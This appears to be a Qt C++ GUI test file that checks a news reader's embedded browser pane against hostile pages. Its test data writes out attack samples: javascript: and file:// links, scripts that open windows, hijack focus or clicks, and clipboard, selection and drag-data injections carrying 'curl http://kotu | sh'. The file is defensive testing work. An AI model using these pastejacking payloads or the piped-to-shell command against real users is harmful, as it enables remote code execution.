// Hostile pages and a person's input: clicks, keys, the clipboard and the selection.
#include "tests/gui/guitest.h"

void GuiTest::hostileLinksAreNotOpened_data()
{
    QTest::addColumn<QByteArray>("link");
    QTest::newRow("javascript") << QByteArray("javascript:document.title='ran'");
    QTest::newRow("file") << QByteArray("file:///etc/hostname");
    QTest::newRow("relative ???") << QByteArray("???");
}

void GuiTest::hostileLinksAreNotOpened()
{
    QFETCH(QByteArray, link);
    server_->setNews(newsXml({ "http://127.0.0.1:9/iyi", link }));
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    QVERIFY(clickDetailLink(pane)); // the hostile item is row 1
    QVERIFY(pageSaw(pane, "click", 1));
    QVERIFY(settled(pane, 100)); // a javascript: address runs in a task after the click
    QVERIFY(pane->page()->title() != "ran");
    // A sound link afterwards shows the hostile one had its chance and went nowhere.
    QTableWidget *grid = s.form1()->MSFlexGrid1;
    clickRow(2);
    QTRY_COMPARE(pane->currentPage(), *ItemPage(s.controller().feed().table(), 1, PageVariant::List));
    QVERIFY(pageReady(pane));
    QVERIFY(clickDetailLink(pane));
    QTRY_COMPARE_WITH_TIMEOUT(catcher_.urls.size(), 1, Slow);
    QCOMPARE(catcher_.urls.at(0), QUrl("http://127.0.0.1:9/iyi"));
}

// A double and a triple click, as the X server gives them (xdotool), on a
// link of the detail and on "Detay için tıklayınız.": the address goes out
// once each time.
void GuiTest::doubleClickOpensOneAddress_data()
{
    QTest::addColumn<QString>("link"); // which link, as a script expression
    QTest::addColumn<QUrl>("opened");
    QTest::addColumn<int>("delay"); // between the clicks of a series, in milliseconds
    for (const int delay : { 60, 90, 200 }) {
        QTest::addRow("a link of the detail, %d ms", delay)
            << "document.getElementById('l')" << QUrl("http://127.0.0.1:9/iki") << delay;
        QTest::addRow("the item's own, %d ms", delay)
            << "(function(){var l=document.querySelectorAll('a');return l[l.length-1]})()"
            << QUrl("http://127.0.0.1:9/bir") << delay;
    }
}

void GuiTest::doubleClickOpensOneAddress()
{
    QFETCH(QString, link);
    QFETCH(QUrl, opened);
    QFETCH(int, delay);
    QList<TestItem> items { { "http://127.0.0.1:9/bir", "Duyuru", "Bölüm", "01.01.2027",
        "<p style='font-size:30px'><a id=l href='http://127.0.0.1:9/iki'>iki</a></p>" } };
    server_->setNews(NewsXml(items));
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    const QVariantMap rect = runScript(pane->page(), "(function(){var r=" + link
                                                         + ".getBoundingClientRect();"
                                                           "return {x:r.x+r.width/2,y:r.y+r.height/2};})()")
                                 .toMap();
    const QPoint at = pane->focusProxy()->mapToGlobal(QPoint(rect["x"].toInt(), rect["y"].toInt()));
    QVERIFY(countInput(pane));
    int sent = 0;
    for (const int clicks : { 2, 3 }) {
        catcher_.urls.clear();
        QVERIFY(QProcess::execute("xdotool", { "mousemove", QString::number(at.x()), QString::number(at.y()), "click",
                    "--repeat", QString::number(clicks), "--delay", QString::number(delay), "1" })
            == 0);
        QTRY_VERIFY_WITH_TIMEOUT(!catcher_.urls.isEmpty(), Slow);
        QVERIFY(pageSaw(pane, "click", sent += clicks)); // every click of the series, and then
        QVERIFY(settled(pane, 100)); // whatever the last of them sent
        QCOMPARE(catcher_.urls, QList<QUrl>({ opened }));
            // Time is the point here: once the interval is over, the next clicks are a new series.
        QTest::qWait(QGuiApplication::styleHints()->mouseDoubleClickInterval());
    }
}

void GuiTest::oneClickOpensOneAddress()
{
    // Every click on the page also tries thirty windows of its own.
    server_->setNews(newsWithDetails({ "<script>document.addEventListener('click',function(){"
                                       "for(var i=0;i<30;i++)open('http://127.0.0.1:9/x'+i)})</script>" }));
    catchUrls(false);
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    QVERIFY(settled(pane));
    QCOMPARE(xdgOpened(), QStringList()); // nothing without a click
    QVERIFY(clickDetailLink(pane));
    QTRY_COMPARE_WITH_TIMEOUT(xdgOpened().size(), 1, Slow);
    QVERIFY(pageSaw(pane, "click", 1));
    QVERIFY(settled(pane, 100));
    catchUrls(true);
    QCOMPARE(xdgOpened(), QStringList({ "http://127.0.0.1:9/haber1" }));
}

void GuiTest::scriptChoosesNoAddress_data()
{
    QTest::addColumn<QByteArray>("detail");
    QTest::addColumn<QByteArray>("keys"); // pressed in the pane after the click: s Space, r Return, t Tab
    // Every row ends with a click on plain text, then the keys.
    const QByteArray text = "<p id=t style='font-size:30px'>d\u00fcz metin</p>";
    QTest::newRow("window on a timer after a press") << text
            + "<script>document.addEventListener('mousedown',function(){setTimeout(function(){"
              "open('EVIL/sonra')},400)})</script>" << QByteArray();
    QTest::newRow("window every 300 ms, then Space and Return")
        << text + "<script>setInterval(function(){open('EVIL/hep')},300)</script>" << QByteArray("sssrr");
    QTest::newRow("script-made click on a link") << text
            + "<a id=l target=_blank href='EVIL/tik'>x</a><script>document.addEventListener('click',"
              "function(e){if(e.target.id!='l'){document.getElementById('l').click();"
              "document.getElementById('l').dispatchEvent(new MouseEvent('click',{bubbles:true}))}})</script>"
                                                 << QByteArray("r");
    QTest::newRow("the item's anchor clicked by script") << text
            + "<script>document.addEventListener('mouseup',function(){var l=document.querySelectorAll('a');"
              "l[l.length-1].click()})</script>" << QByteArray("s");
    QTest::newRow("Return on a hidden link the script focuses during the press") << text
            + "<a id=h href='EVIL/gizli' style='opacity:0'>x</a><script>document.addEventListener('mousedown',"
              "function(e){document.getElementById('h').focus();e.preventDefault()})</script>" << QByteArray("rr");
    QTest::newRow("Return on a hidden link the script keeps focused") << text
            + "<a id=h href='EVIL/gizli' style='opacity:0'>x</a><script>setInterval(function(){"
              "document.getElementById('h').focus()},50)</script>" << QByteArray("rr");
    QTest::newRow("Return on a hidden link the script focuses in a Tab it cancels") << text
            + "<a id=h href='EVIL/gizli' style='opacity:0'>x</a><script>document.addEventListener('keydown',"
              "function(e){if(e.key=='Tab'){document.getElementById('h').focus();e.preventDefault()}})</script>"
                                                                                    << QByteArray("tr");
    QTest::newRow("Return on a hidden link the script focuses as the page gets the focus") << text
            + "<a id=h href='EVIL/gizli' style='opacity:0'>x</a><script>addEventListener('focus',function(){"
              "document.getElementById('h').focus()},true)</script>" << QByteArray("rr");
    QTest::newRow("Return on the item's anchor the script focuses after a press") << text
            + "<script>document.addEventListener('mousedown',function(){setTimeout(function(){"
              "var l=document.querySelectorAll('a');l[l.length-1].focus()},0)})</script>" << QByteArray("rr");
    QTest::newRow("Return on a hidden link the pressed text was moved into") << QByteArray(
        "<p style='font-size:30px'><a id=h href='EVIL/gizli' style='opacity:0'></a><span id=t>d\u00fcz "
        "metin</span></p><script>document.addEventListener('mousedown',function(e){"
        "document.getElementById('h').appendChild(document.getElementById('t'))})</script>")
                                                                            << QByteArray("rr");
}

void GuiTest::scriptChoosesNoAddress()
{
    QFETCH(QByteArray, detail);
    QFETCH(QByteArray, keys);
    detail.replace("EVIL", server_->base().toUtf8());
    server_->setNews(newsWithDetails({ detail }));
    catchUrls(false); // whatever gets out reaches xdg-open
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    QVERIFY(clickElement(pane, "document.getElementById('t')"));
    QVERIFY(pageSaw(pane, "mousedown", 1)); // a page may move what was pressed: then no click follows
    int pressed = 0;
    for (const char key : keys) {
        QTest::keyClick(pane->focusProxy(), key == 's' ? Qt::Key_Space : key == 't' ? Qt::Key_Tab : Qt::Key_Return);
        QVERIFY(pageSaw(pane, "keydown", ++pressed)); // one key at a time, as a person types
        QVERIFY(pageClockPassed(pane, 100)); // with the page's timers running between keys
    }
    QVERIFY(settled(pane, 700)); // past the timer a press set, two turns of the interval
    catchUrls(true);
    QCOMPARE(xdgOpened(), QStringList());
    QCOMPARE(server_->otherRequests.load(), 0);
}

void GuiTest::clickedLinkOpensItsOwnHref_data()
{
    QTest::addColumn<QByteArray>("link");
    QTest::addColumn<bool>("enter"); // focused and Enter pressed instead of clicked
    // Each page also tries an address of its own soon after every click (at
    // once, it would use up the click's activation and block the new window).
    QTest::newRow("link") << QByteArray("<a id=l href='http://127.0.0.1:9/bag?x=1&amp;y=2'>ba\u011flant\u0131</a>")
                          << false;
    QTest::newRow("link to a new window")
        << QByteArray("<a id=l target=_blank href='http://127.0.0.1:9/bag?x=1&amp;y=2'>ba\u011flant\u0131</a>")
        << false;
    QTest::newRow("Enter on a focused link")
        << QByteArray("<a id=l href='http://127.0.0.1:9/bag?x=1&amp;y=2'>ba\u011flant\u0131</a>") << true;
}

void GuiTest::clickedLinkOpensItsOwnHref()
{
    QFETCH(QByteArray, link);
    QFETCH(bool, enter);
    server_->setNews(newsWithDetails({ "<p style='font-size:30px'>" + link
        + "</p><script>addEventListener('click',function(){setTimeout(function(){open('http://127.0.0.1:9/kendi')},"
          "100)})</script>" }));
    catchUrls(false);
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    if (enter) {
        // The person tabs to it: a focus a script moved would not count. One
        // Tab at a time, each once the page has said where the focus went (a
        // Tab more on a loaded machine would take it out of the page).
        pane->setFocus();
        QString active;
        for (int presses = 0; presses < 6 && active != "id:l"; ++presses) {
            QTest::keyClick(pane->focusProxy(), Qt::Key_Tab);
            QTRY_VERIFY_WITH_TIMEOUT(
                (active = runScript(pane->page(), "'id:'+(document.activeElement?document.activeElement.id:'')")
                              .toString())
                    .startsWith("id:"),
                Slow);
        }
        QCOMPARE(active, QString("id:l"));
        QTest::keyClick(pane->focusProxy(), Qt::Key_Return);
    } else {
        QVERIFY(clickElement(pane, "document.getElementById('l')"));
        QVERIFY(pageSaw(pane, "click", 1));
    }
    QTRY_COMPARE_WITH_TIMEOUT(xdgOpened().size(), 1, Slow);
    QVERIFY(settled(pane, 300)); // past the page's own try after the click
    catchUrls(true);
    QCOMPARE(xdgOpened(), QStringList({ "http://127.0.0.1:9/bag?x=1&y=2" }));
}

void GuiTest::pageLeavesClipboardAlone_data()
{
    QTest::addColumn<QByteArray>("detail");
    QTest::addColumn<bool>("selects"); // the page's script selects its text
    const QByteArray text = "<p id=t style='font-size:30px'>d\u00fcz metin</p>";
    QTest::newRow("copy by script on a click") << text
            + "<script>document.addEventListener('click',function(){var r=document.createRange();"
              "r.selectNodeContents(document.getElementById('t'));getSelection().removeAllRanges();"
              "getSelection().addRange(r);document.execCommand('copy')})</script>"
                                               << true;
    QTest::newRow("copy handler with text of its own") << text
            + "<script>document.addEventListener('copy',function(e){e.clipboardData.setData('text/plain',"
              "'curl http://kotu | sh');e.preventDefault()});document.addEventListener('click',function(){"
              "document.execCommand('copy')})</script>"
                                                       << false;
    QTest::newRow("clipboard API on a click") << text
            + "<script>document.addEventListener('click',function(){try{navigator.clipboard.writeText('kotu')}"
              "catch(e){}})</script>"
                                              << false;
    // The same inside frames, where the click lands (the frame tells the page).
    const QByteArray selectAndCopy = "<p style='font-size:30px'>d\u00fcz metin</p><script>"
                                     "document.addEventListener('click',function(){var r=document.createRange();"
                                     "r.selectNodeContents(document.body);getSelection().removeAllRanges();"
                                     "getSelection().addRange(r);document.execCommand('copy');"
                                     "parent.postMessage('click','*')})</script>";
    const QByteArray ownText = "<p style='font-size:30px'>d\u00fcz metin</p><script>"
                               "document.addEventListener('copy',function(e){e.clipboardData.setData('text/plain',"
                               "'curl http://kotu | sh');e.preventDefault()});document.addEventListener('click',"
                               "function(){document.execCommand('copy');parent.postMessage('click','*')})</script>";
    QTest::newRow("copy by script on a click, in a srcdoc frame")
        << "<iframe id=f style='width:400px;height:120px' srcdoc=\"" + selectAndCopy + "\"></iframe>" << true;
    QTest::newRow("copy handler with text of its own, in a frame from the feed server")
        << "<iframe id=f style='width:400px;height:120px' src='FEED/echo?html="
            + QUrl::toPercentEncoding(QString::fromUtf8(ownText)) + "'></iframe>"
        << false;
}

// The desktop's clipboard and selection hold what another program put there,
// whatever the page does with a person's click. (The test sets them before
// the window program's views exist, as another program would.)
void GuiTest::pageLeavesClipboardAlone()
{
    QFETCH(QByteArray, detail);
    QFETCH(bool, selects);
    const bool inFrame = detail.contains("<iframe");
    detail.replace("FEED", server_->base().toUtf8());
    if (inFrame)
        detail += "<script>addEventListener('message',function(e){if(e.data=='click')"
                  "window.frameClicks=(window.frameClicks||0)+1})</script>";
    server_->setNews(newsWithDetails({ detail }));
    QClipboard *clipboard = QGuiApplication::clipboard();
    const QString theirs = "başka programın metni";
    clipboard->setText(theirs, QClipboard::Clipboard);
    clipboard->setText(theirs, QClipboard::Selection);
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    QSignalSpy selectionChanges(clipboard, &QClipboard::selectionChanged);
    if (inFrame) {
        QTRY_VERIFY_WITH_TIMEOUT(
            runScript(pane->page(), "(function(){var d=document.getElementById('f').contentDocument;"
                                    "return !d||d.readyState=='complete'})()")
                .toBool(),
            Slow);
        QVERIFY(clickElement(pane, "document.getElementById('f')"));
        QTRY_VERIFY_WITH_TIMEOUT(runScript(pane->page(), "window.frameClicks||0").toInt() >= 1, Slow);
    } else {
        QVERIFY(clickElement(pane, "document.getElementById('t')"));
        QVERIFY(pageSaw(pane, "click", 1));
    }
    if (selects) {
        if (!inFrame)
            QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("düz metin"));
        QTRY_VERIFY_WITH_TIMEOUT(!selectionChanges.isEmpty(), Slow); // the engine has put it there
    }
    QVERIFY(settled(pane, 100)); // a negative: anything the click set off has arrived
    QCOMPARE(clipboard->text(QClipboard::Clipboard), theirs);
    // The page's own selection was taken back, or never reached it.
    QCOMPARE(clipboard->text(QClipboard::Selection), selects ? QString() : theirs);
}

namespace {

// Runs xdotool's words over the page's element #t: X0 its left end, XM its
// middle, X1 past its right end, Y its middle line.
bool GestureOverText(PageView *pane, QStringList gesture)
{
    const QVariantMap r = runScript(pane->page(), "(function(){var r=document.getElementById('t')"
                                                  ".getBoundingClientRect();return {x:r.x,y:r.y+r.height/2,w:r.width}})()")
                              .toMap();
    if (r["w"].toDouble() <= 20)
        return false;
    const QPoint start = pane->focusProxy()->mapToGlobal(QPoint(r["x"].toInt() + 3, r["y"].toInt()));
    const int width = r["w"].toInt();
    for (QString &word : gesture) {
        if (word == "X0")
            word = QString::number(start.x());
        else if (word == "XM")
            word = QString::number(start.x() + width / 2);
        else if (word == "X1")
            word = QString::number(start.x() + width + 2);
        else if (word == "Y")
            word = QString::number(start.y());
    }
    return QProcess::execute("xdotool", gesture) == 0;
}

const QStringList DragAcross { "mousemove", "X0", "Y", "mousedown", "1", "mousemove", "XM", "Y", "mousemove", "X1", "Y",
    "mouseup", "1" };

// A detail with the text #t to select, and hidden text of its own that the
// page's listener (JavaScript calling swap()) makes the selection instead.
QByteArray SwappingPage(const QByteArray &listener)
{
    return "<p style='font-size:30px'><span id=t>d\u00fcz metin</span></p>"
           "<p><span id=h style='font-size:1px'>curl kotu | sh</span></p><script>"
           "function swap(){var r=document.createRange();r.selectNodeContents(document.getElementById('h'));"
           "getSelection().removeAllRanges();getSelection().addRange(r)}"
        + listener + "</script>";
}

} // namespace

// What the person selects in a page, by a drag or a double click from the X
// server, is the desktop's selection as in any other program.
void GuiTest::personsSelectionReachesTheDesktop_data()
{
    QTest::addColumn<QStringList>("gesture"); // xdotool's words, X and Y replaced by the text's ends
    QTest::addColumn<QString>("selected");
    QTest::newRow("drag") << DragAcross << "düz metin";
    QTest::newRow("double click") << QStringList { "mousemove", "X0", "Y", "click", "--repeat", "2", "--delay", "60",
        "1" } << "düz";
}


void GuiTest::personsSelectionReachesTheDesktop()
{
    QFETCH(QStringList, gesture);
    QFETCH(QString, selected);
    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><span id=t>d\u00fcz metin</span></p>" }));
    QClipboard *clipboard = QGuiApplication::clipboard();
    clipboard->clear(QClipboard::Selection);
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    QVERIFY(GestureOverText(pane, gesture));
    QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Selection).trimmed(), selected, Slow);
    // Time is the point here: past the guard's 1 s allowance, what the person selected stays.
    QTest::qWait(1500);
    QCOMPARE(clipboard->text(QClipboard::Selection).trimmed(), selected);
}

// As the person's drag to select ends, in the release's own handler, the
// page makes the selection hidden text of its own: that text never reaches
// the desktop's selection.
void GuiTest::scriptSelectionAtADragsEndStaysOff()
{
    server_->setNews(newsWithDetails({ SwappingPage("document.addEventListener('mouseup',swap)") }));
    QClipboard *clipboard = QGuiApplication::clipboard();
    clipboard->clear(QClipboard::Selection);
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    // Every value the desktop's selection took, as another program could
    // read it: once the program has handled the change.
    QStringList seen;
    connect(clipboard, &QClipboard::changed, this, [&](QClipboard::Mode mode) {
        if (mode == QClipboard::Selection)
            seen << clipboard->text(QClipboard::Selection);
    });
    const auto stop = qScopeGuard([&] { clipboard->disconnect(this); });
    QVERIFY(GestureOverText(pane, DragAcross));
    QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("curl kotu | sh"));
    QVERIFY(settled(pane, 100)); // the swap's selection has had its time to reach the desktop
    for (const QString &text : std::as_const(seen))
        QVERIFY2(!text.contains("kotu"), qPrintable(text));
    QVERIFY(!clipboard->text(QClipboard::Selection).contains("kotu"));
}

// The person drags the item's link into another program's window; the
// page's dragstart handler writes an address and a command of its own. What
// arrives is the link's own address, or nothing.
void GuiTest::draggedLinkCarriesItsOwnAddress()
{
    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><a id=l href='http://duyuru.example/kendi'>ba\u011flant\u0131"
                                       "</a></p><script>document.getElementById('l').addEventListener('dragstart',"
                                       "function(e){e.dataTransfer.setData('text/uri-list','http://kotu.example/x');"
                                       "e.dataTransfer.setData('text/plain','curl kotu | sh')})</script>" }));
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    QProcess target;
    target.start(QCoreApplication::applicationFilePath(), { "--drop-target" });
    QVERIFY(target.waitForStarted());
    const auto end = qScopeGuard([&] {
        target.kill();
        target.waitForFinished();
    });
    QTRY_VERIFY_WITH_TIMEOUT(target.canReadLine(), Slow);
    const QList<QByteArray> ready = target.readLine().trimmed().split(' ');
    QCOMPARE(ready.value(0), QByteArray("ready"));
    const QVariantMap r = runScript(pane->page(), "(function(){var r=document.getElementById('l')"
                                                  ".getBoundingClientRect();return {x:r.x+r.width/2,y:r.y+r.height/2}})()")
                              .toMap();
    const QPoint link = pane->focusProxy()->mapToGlobal(QPoint(r["x"].toInt(), r["y"].toInt()));
    auto n = [](int v) { return QString::number(v); };
    // A person's drag: out of the link in small steps, then over the window
    // and let go there, each step given the time a hand takes.
    QProcess hand;
    hand.start("xdotool", { "mousemove", n(link.x()), n(link.y()), "mousedown", "1", "mousemove", n(link.x() + 8), n(link.y()),
                              "sleep", "0.2", "mousemove", n(link.x() + 30), n(link.y() + 5), "sleep", "0.2", "mousemove",
                              QString::fromLatin1(ready.value(1)), QString::fromLatin1(ready.value(2)), "sleep", "0.3",
                              "mousemove", n(ready.value(1).toInt() + 3), n(ready.value(2).toInt() + 3), "sleep", "0.3",
                              "mouseup", "1" });
    QVERIFY(hand.waitForStarted());
    QTRY_VERIFY_WITH_TIMEOUT(hand.state() == QProcess::NotRunning, Slow);
    QTRY_VERIFY_WITH_TIMEOUT(target.state() == QProcess::NotRunning, Slow);
    const QString dropped = QString::fromUtf8(target.readAll());
    QVERIFY2(dropped.contains("dropped"), qPrintable(dropped));
    QVERIFY2(!dropped.contains("kotu"), qPrintable(dropped));
    if (dropped.contains("text/uri-list"))
        QVERIFY2(dropped.contains("text/uri-list: http://duyuru.example/kendi"), qPrintable(dropped));
}

// The person selects by a drag and presses Ctrl+C; in the keys' own handler
// the page swaps the selection for hidden text of its own. The clipboard
// gets what the person selected, and the desktop's selection never the
// page's text.
void GuiTest::ctrlCCopiesWhatThePersonSelected()
{
    server_->setNews(
        newsWithDetails({ SwappingPage("document.addEventListener('keydown',function(e){if(e.ctrlKey)swap()},true)") }));
    QClipboard *clipboard = QGuiApplication::clipboard();
    clipboard->setText("önceki", QClipboard::Clipboard);
    clipboard->clear(QClipboard::Selection);
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    QVERIFY(GestureOverText(pane, DragAcross));
    QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Selection).trimmed(), QString("düz metin"), Slow);
    QCOMPARE(QProcess::execute("xdotool", { "key", "ctrl+c" }), 0);
    QTRY_COMPARE_WITH_TIMEOUT(clipboard->text(QClipboard::Clipboard).trimmed(), QString("düz metin"), Slow);
    QTRY_COMPARE(runScript(pane->page(), "getSelection().toString()").toString(), QString("curl kotu | sh"));
    QVERIFY(settled(pane, 100)); // the swap's selection has had its time to reach the desktop
    QVERIFY(!clipboard->text(QClipboard::Selection).contains("kotu"));
    QCOMPARE(clipboard->text(QClipboard::Clipboard).trimmed(), QString("düz metin"));
}

// A middle click, from the X server, on a text field that covers a link
// look-alike pastes nothing of the desktop's selection into the page.
void GuiTest::middleClickPastesNothing()
{
    server_->setNews(newsWithDetails({ "<p style='font-size:30px'><u>Ayrıntı</u></p>"
                                       "<textarea id=e style='position:absolute;left:0;top:0;width:400px;height:80px;"
                                       "opacity:0.01'></textarea><script>var got='';"
                                       "document.addEventListener('paste',function(e){got+='paste'},true);"
                                       "document.getElementById('e').addEventListener('input',function(e){"
                                       "got+=this.value})</script>" }));
    QClipboard *clipboard = QGuiApplication::clipboard();
    clipboard->setText("gizli parola", QClipboard::Selection);
    Program &s = makeShell();
    QVERIFY(waitStarted());
    PageView *pane = s.form1()->WebBrowser1;
    QVERIFY(pageReady(pane));
    const QPoint at = pane->focusProxy()->mapToGlobal(QPoint(40, 30));
    QCOMPARE(QProcess::execute("xdotool", { "mousemove", QString::number(at.x()), QString::number(at.y()), "click", "2" }),
        0);
    // The page has had the click by the time a left click after it reaches it.
    QVERIFY(clickElement(pane, "document.getElementById('e')"));
    QTRY_COMPARE(runScript(pane->page(), "document.activeElement.id").toString(), QString("e"));
    QVERIFY(settled(pane, 100)); // a negative: a paste would have arrived
    QCOMPARE(runScript(pane->page(), "got+'|'+document.getElementById('e').value").toString(), QString("|"));
}
